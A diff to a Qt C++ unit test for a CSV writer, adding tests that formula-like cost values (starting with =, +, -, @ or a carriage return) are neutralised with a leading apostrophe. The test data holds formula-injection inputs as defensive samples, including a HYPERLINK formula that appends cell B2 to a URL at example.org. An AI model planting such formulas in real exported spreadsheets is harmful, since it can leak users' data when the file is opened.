@@ -33,6 +33,8 @@ private slots:
     void startsWithTheMarkAndTheHeader();
     void quotesOnlyWhatNeedsIt_data();
     void quotesOnlyWhatNeedsIt();
+    void guardsWhatASpreadsheetWouldRun_data();
+    void guardsWhatASpreadsheetWouldRun();
     void writesNineFieldsWhateverTheKeys();
     void bookComesBackThroughAFile();
 };
@@ -72,6 +74,34 @@ void TestCsvWriter::quotesOnlyWhatNeedsIt()
     QCOMPARE(textOf({named}), ByteOrderMark + HeaderLine + written + ",,,,,,,,\r\n");
 }
 
+void TestCsvWriter::guardsWhatASpreadsheetWouldRun_data()
+{
+    QTest::addColumn<QByteArray>("cost");
+    QTest::addColumn<QByteArray>("written");
+    QTest::newRow("equals") << QByteArray("=3*3") << QByteArray("'=3*3");
+    QTest::newRow("plus") << QByteArray("+1") << QByteArray("'+1");
+    QTest::newRow("minus") << QByteArray("-5.00") << QByteArray("'-5.00");
+    QTest::newRow("at") << QByteArray("@SUM(A1)") << QByteArray("'@SUM(A1)");
+    QTest::newRow("carriage return, quoted") << QByteArray("\r=1") << QByteArray("\"'\r=1\"");
+    QTest::newRow("a formula with quotes")
+        << QByteArray("=HYPERLINK(\"http://example.org/?\"&B2,\"Click\")")
+        << QByteArray("\"'=HYPERLINK(\"\"http://example.org/?\"\"&B2,\"\"Click\"\")\"");
+    QTest::newRow("already an apostrophe before a formula") << QByteArray("'=1") << QByteArray("''=1");
+    QTest::newRow("an apostrophe before text") << QByteArray("'Tis") << QByteArray("'Tis");
+    QTest::newRow("a sign inside") << QByteArray("1+2=3") << QByteArray("1+2=3");
+}
+
+// In the cost column, which a hand-edited file fills as freely as the name.
+void TestCsvWriter::guardsWhatASpreadsheetWouldRun()
+{
+    QFETCH(QByteArray, cost);
+    QFETCH(QByteArray, written);
+    auto costing = std::make_shared<SubscriptionRecord>();
+    // Through fromLine, so the carriage return stays as a hand-edited file may hold it.
+    *costing = SubscriptionRecord::fromLine(("A\t\t\t\t" + cost).toStdString());
+    QCOMPARE(textOf({costing}), ByteOrderMark + HeaderLine + "A,,,," + written + ",,,,\r\n");
+}
+
 void TestCsvWriter::writesNineFieldsWhateverTheKeys()
 {
     // Keys beyond the nine belong to no column of the list.
@@ -87,6 +117,7 @@ void TestCsvWriter::bookComesBackThroughAFile()
     written.Adopt({record({"Caf\xC3\xA9 \xE2\x98\x95", "Streaming", "Say \"hi\"", "a;b", "$1,249.99", "Monthly",
                            "02/18/2024", "03/18/2024", "No"}),
                    record({"Hulu, Live", "", "", "", "", "", "", "", ""}),
+                   record({"=1+2", "-Choose-", "@home", "'=quoted", "=3*3", "+Monthly", "", "", "No"}),
                    record({" padded ", "Bill", "", "Card", "$15.49", "Annually", "06/01/2023", "06/01/2024", "Yes"})});
     QTemporaryDir directory;
     const QString path = directory.filePath("subs.csv");
